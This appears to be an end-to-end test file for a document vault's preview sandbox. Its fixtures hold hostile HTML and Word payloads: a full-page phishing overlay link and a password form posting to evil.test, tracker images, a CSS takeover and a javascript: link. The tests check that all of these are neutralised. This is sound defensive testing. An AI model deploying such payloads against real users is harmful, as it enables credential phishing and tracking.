// Hostile documents end to end: the whole host on the Chromium shell against the service double, whose
// vault holds an HTML document and a Word file written to escape their preview (author styles, a cover
// link, a popover, a form posting elsewhere, pictures through every side door; the Word file through the
// style map it carries). Opened on the item page,
// the app around them stays the app's, nothing loads from another host, and their ordinary content (and
// their print copy) still shows. The previews are photographed in light and dark.
import { mkdir } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import {
  Document,
  ExternalHyperlink,
  HeadingLevel,
  ImageRun,
  Packer,
  Paragraph,
  Table,
  TableCell,
  TableRow,
  TextRun,
} from 'docx';
import mammoth from 'mammoth';
import { beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { serveOverHttp } from '../service-double/operationsOverHttp.js';
import { samplePng } from '../service-double/sampleFiles.js';
import { DOUBLE_ORG } from '../service-double/scenario.js';
import { VaultDouble } from '../service-double/vaultDouble.js';
import { serveVaultFiles } from '../service-double/vaultFiles.js';
import { SEEN, useSignedInHost } from '../support/signedInHost.js';
import { watchRequests, type PageRequests } from '../support/pageRequests.js';
import { openStoredRoute } from '../support/storedRoute.js';
import { photographThemes } from '../support/themeShots.js';
import { patient } from '../support/patience.js';

// The longest a test in this file may take, grown by the run's patience.
vi.setConfig({ testTimeout: patient(90000) });

const host = useSignedInHost('linux');
const page = () => host().page();
const itemPage = () => host().frame().locator('.vd-vault-item-page');
const previewBox = () => itemPage().locator('.vd-doc-scroll');
const documentGroup = () => host().frame().locator('.vd-toolbar').first().getByRole('group', { name: 'Document' });
const SHOTS_DIR = join(tmpdir(), 'vault-hostile-shots');

const EVIL = 'https://evil.test';
const PICTURE = samplePng(24, [21, 101, 192]);
const INLINE_PICTURE = `data:image/png;base64,${Buffer.from(PICTURE).toString('base64')}`;
const OWN_PICTURE = `/bff/api/orgs/${DOUBLE_ORG.id}/vault/file-crane-photo/file`;

/** Escapes through styles, layers and forms, pictures through every side door, around ordinary content. */
const HOSTILE_HTML = [
  '<p>Inspection of the north yard.</p>',
  '<style>[data-vd-pane="sidebar"], nav { display: none !important } body { background: red }</style>',
  `<a href="${EVIL}/phish" style="position:fixed;inset:0;z-index:2147483647;display:block;background:#fff">`,
  'Session expired – sign in again</a>',
  '<div popover="manual" id="pop">Pop-over</div><button popovertarget="pop">Open</button>',
  `<form action="${EVIL}/steal" method="post"><input type="password" name="password"><button>Sign in</button></form>`,
  `<img src="${EVIL}/img.png" alt="tracker"><img srcset="${EVIL}/srcset.png 2x" alt="srcset">`,
  `<p style="background:url(${EVIL}/css.png)">Styled paragraph</p>`,
  `<table background="${EVIL}/background.png"><tr><td>Backed</td></tr></table>`,
  `<svg width="10" height="10"><image href="${EVIL}/svg-image.png" width="10" height="10"/></svg>`,
  `<input type="image" src="${EVIL}/input.png" alt="go"><video poster="${EVIL}/poster.png"></video>`,
  '<h2>Findings</h2><ul><li>First finding</li><li>Second finding</li></ul>',
  '<table><thead><tr><th>Item</th></tr></thead><tbody><tr><td>Licence</td></tr></tbody></table>',
  '<p><a href="https://example.test/report">The report</a></p>',
  `<p><img src="${INLINE_PICTURE}" alt="Inline picture"> <img src="${OWN_PICTURE}" alt="Crane photo"></p>`,
].join('');

/**
 * The same escapes as Word paragraphs, each in a style of its own that the style map the file carries
 * turns into the hostile element (a converter that reads it writes `<style>`, the cover link, the form
 * and every picture side door), around the same ordinary content and a script link.
 */
const WORD_ESCAPES: readonly (readonly [style: string, text: string, becomes: string])[] = [
  ['Sheet', '[data-vd-pane="sidebar"], nav { display: none !important }', 'style'],
  [
    'Cover',
    'Session expired – sign in again',
    `a[href='${EVIL}/phish'][style='position:fixed;inset:0;z-index:2147483647;display:block;background:#fff']:fresh`,
  ],
  ['Pop', 'Pop-over', "div[popover='manual'][id='pop']:fresh"],
  [
    'Steal',
    'Sign in',
    `form[action='${EVIL}/steal'][method='post'] > input[type='image'][src='${EVIL}/input.png']:fresh`,
  ],
  ['Tracker', 'Tracker', `p > img[src='${EVIL}/img.png'][srcset='${EVIL}/srcset.png 2x']:fresh`],
  ['Styled', 'Styled paragraph', `p[style='background:url(${EVIL}/css.png)']:fresh`],
  ['Backed', 'Backed', `table[background='${EVIL}/background.png'] > tr > td:fresh`],
  ['Drawn', 'Drawn', `svg > image[href='${EVIL}/svg-image.png']:fresh`],
  ['Poster', 'Poster', `video[poster='${EVIL}/poster.png']:fresh`],
];

async function hostileDocx(): Promise<Uint8Array> {
  const cell = (text: string) => new TableCell({ children: [new Paragraph(text)] });
  const link = (target: string, text: string) =>
    new ExternalHyperlink({ link: target, children: [new TextRun({ text, style: 'Hyperlink' })] });
  const document = new Document({
    styles: { paragraphStyles: WORD_ESCAPES.map(([id]) => ({ id, name: id, basedOn: 'Normal', run: {} })) },
    sections: [
      {
        children: [
          ...WORD_ESCAPES.map(([style, text]) => new Paragraph({ style, text })),
          new Paragraph({ text: 'Findings', heading: HeadingLevel.HEADING_2 }),
          new Paragraph({ text: 'First finding', bullet: { level: 0 } }),
          new Paragraph({ text: 'Second finding', bullet: { level: 0 } }),
          new Table({
            rows: [new TableRow({ children: [cell('Item')] }), new TableRow({ children: [cell('Licence')] })],
          }),
          new Paragraph({ children: [link('https://example.test/report', 'The report')] }),
          new Paragraph({ children: [link('javascript:alert(1)', 'Run me')] }),
          new Paragraph({
            children: [
              new ImageRun({
                type: 'png',
                data: PICTURE,
                transformation: { width: 24, height: 24 },
                altText: { name: 'Inline picture', description: 'Inline picture', title: 'Inline picture' },
              }),
            ],
          }),
        ],
      },
    ],
  });
  const styleMap = WORD_ESCAPES.map(([style, , becomes]) => `p[style-name='${style}'] => ${becomes}`).join('\n');
  const carried = await mammoth.embedStyleMap({ buffer: await Packer.toBuffer(document) }, styleMap);
  return new Uint8Array(carried.toBuffer());
}

/** The hosts the documents name: nothing may be sent to them while they are shown. */
const NAMED_HOSTS = new Set(['evil.test', 'example.test']);
let requests: PageRequests;
/** Requests a page's own content policy stopped before they left, by address. */
const stopped = () =>
  new Set(requests.failed.filter((failure) => failure.blockedReason === 'csp').map((failure) => failure.url));
const sentToNamedHosts = () =>
  requests.urls.filter((url) => /^https?:/.test(url) && NAMED_HOSTS.has(new URL(url).hostname) && !stopped().has(url));
const expectNothingSent = () => expect.poll(sentToNamedHosts, SEEN).toEqual([]);

beforeAll(async () => {
  const vault = new VaultDouble({
    items: [
      {
        id: 'file-hostile-html',
        __typename: 'BinaryAsset',
        name: 'Inspection report.html',
        mediaType: 'text/html',
        bytes: new TextEncoder().encode(HOSTILE_HTML),
        downloadUrl: 'https://storage.double.example/vault/file-hostile-html?signature=double',
      },
      {
        id: 'doc-hostile-html',
        __typename: 'MarkdownAsset',
        name: 'Inspection report',
        content: { schema: null, value: HOSTILE_HTML },
      },
      {
        id: 'file-hostile-docx',
        __typename: 'BinaryAsset',
        name: 'Inspection report.docx',
        mediaType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
        bytes: await hostileDocx(),
        downloadUrl: 'https://storage.double.example/vault/file-hostile-docx?signature=double',
      },
      {
        id: 'file-crane-photo',
        __typename: 'BinaryAsset',
        name: 'crane.png',
        mediaType: 'image/png',
        bytes: PICTURE,
        downloadUrl: 'https://storage.double.example/vault/file-crane-photo?signature=double',
      },
    ],
  });
  serveOverHttp(host().double(), vault);
  serveVaultFiles(host().double(), vault);
  requests = await watchRequests(page());
}, patient(60_000));

beforeEach(() => {
  requests.clear();
});

async function openItem(itemId: string) {
  await openStoredRoute(page(), { name: 'vault-item', itemId });
  await documentGroup().getByRole('button', { name: 'Print…' }).waitFor(SEEN);
}

/** Elements that may act, restyle or load on their own: none may be left of a document. */
const LIVE =
  'style, link, form, input, button, textarea, select, svg, video, [style], [popover], [id], [srcset], [background]';

/** What of the app a document changed: a fault per line, none when it stayed in its box. */
function escapes(): Promise<string[]> {
  return page().evaluate(`(() => {
    const faults = [];
    const box = document.querySelector('.vd-doc-scroll');
    const sidebar = document.querySelector('[data-vd-pane="sidebar"]');
    const shown = sidebar && getComputedStyle(sidebar);
    if (!shown || shown.display === 'none' || shown.visibility !== 'visible' || sidebar.offsetWidth === 0)
      faults.push('the sidebar is hidden');
    const { left, top, right, bottom } = box.getBoundingClientRect();
    const points = [
      [left / 2, (top + bottom) / 2],
      [(left + right) / 2, top / 2],
      [5, innerHeight - 5],
      [innerWidth - 5, 5],
    ];
    for (const [x, y] of points) {
      const hit = document.elementFromPoint(x, y);
      if (!hit || box.contains(hit) || !hit.closest('.vd-shell'))
        faults.push('(' + x + ', ' + y + ') shows ' + hit?.outerHTML.slice(0, 60));
    }
    if (getComputedStyle(document.body).backgroundColor === 'rgb(255, 0, 0)') faults.push('the page was restyled');
    for (const live of box.querySelectorAll(${JSON.stringify(LIVE)}))
      faults.push('a live ' + live.outerHTML.slice(0, 60));
    return faults;
  })()`);
}

/** The ordinary content the document keeps, read from its box. */
async function keptContent(pictures: readonly string[]) {
  const box = previewBox();
  await box.getByRole('heading', { name: 'Findings' }).waitFor(SEEN);
  await box.getByRole('listitem').filter({ hasText: 'First finding' }).waitFor(SEEN);
  await box.getByRole('cell', { name: 'Licence' }).waitFor(SEEN);
  expect(await box.getByRole('link', { name: 'The report' }).getAttribute('href')).toBe('https://example.test/report');
  for (const alt of pictures) {
    const picture = box.locator(`img[alt="${alt}"]`);
    await expect
      .poll(() => picture.evaluate((img) => (img as unknown as { naturalWidth: number }).naturalWidth), SEEN)
      .toBe(24);
  }
}

/** Prints through the document toolbar and reads the copy's body back as a parsed document. */
async function printedCopy(): Promise<{ faults: string[]; text: string; pictures: string[] }> {
  await page().evaluate(`(() => {
    window.vdPrintCopies = [];
    new MutationObserver((changes) => {
      for (const change of changes)
        for (const node of change.addedNodes)
          if (node instanceof HTMLIFrameElement) window.vdPrintCopies.push(node.srcdoc);
    }).observe(document.body, { childList: true, subtree: true });
  })()`);
  await documentGroup().getByRole('button', { name: 'Print…' }).click(SEEN);
  await expect.poll(() => page().evaluate('window.vdPrintCopies.length'), SEEN).toBe(1);
  return page().evaluate(`(() => {
    const copy = new DOMParser().parseFromString(window.vdPrintCopies[0], 'text/html');
    return {
      faults: [...copy.body.querySelectorAll(${JSON.stringify(LIVE)})].map((element) => element.outerHTML.slice(0, 60)),
      text: copy.body.textContent ?? '',
      pictures: [...copy.body.querySelectorAll('img')].map((img) => img.getAttribute('src') ?? ''),
    };
  })()`);
}

async function photograph(name: string) {
  await mkdir(SHOTS_DIR, { recursive: true });
  await host().pageWidth(1280);
  await photographThemes(page(), SHOTS_DIR, name);
}

describe('a hostile document on its item page', () => {
  it('an HTML document stays in its box, loads nothing from another host and keeps its content', async () => {
    await openItem('doc-hostile-html');
    await keptContent(['Inline picture', 'Crane photo']);
    expect(await escapes()).toEqual([]);
    expect(await previewBox().getByRole('link', { name: 'Session expired – sign in again' }).count()).toBe(1);
    await photograph('hostile-html');
    await expectNothingSent();
  });

  it('a Word document stays in its box whatever its style map says, drops its script link and keeps its content', async () => {
    await openItem('file-hostile-docx');
    await keptContent(['Inline picture']);
    expect(await escapes()).toEqual([]);
    const linkOf = (text: string) =>
      previewBox()
        .getByText(text, { exact: true })
        .evaluate((element) => element.closest('a')?.getAttribute('href') ?? null);
    expect(await linkOf('Run me')).toBeNull();
    expect(await linkOf('Session expired – sign in again')).toBeNull();
    await photograph('hostile-docx');
    await expectNothingSent();
  });

  it.each([
    ['doc-hostile-html', [INLINE_PICTURE, OWN_PICTURE]],
    ['file-hostile-docx', [INLINE_PICTURE]],
    ['file-hostile-html', [INLINE_PICTURE, OWN_PICTURE]],
  ])(
    'the print copy of %s holds the same clean content',
    async (itemId, pictures) => {
      await openItem(itemId);
      const copy = await printedCopy();
      expect(copy.faults).toEqual([]);
      for (const text of ['Findings', 'First finding', 'Licence', 'The report']) expect(copy.text).toContain(text);
      expect(copy.pictures).toEqual(pictures);
      await expectNothingSent();
    },
    patient(90_000),
  );
});
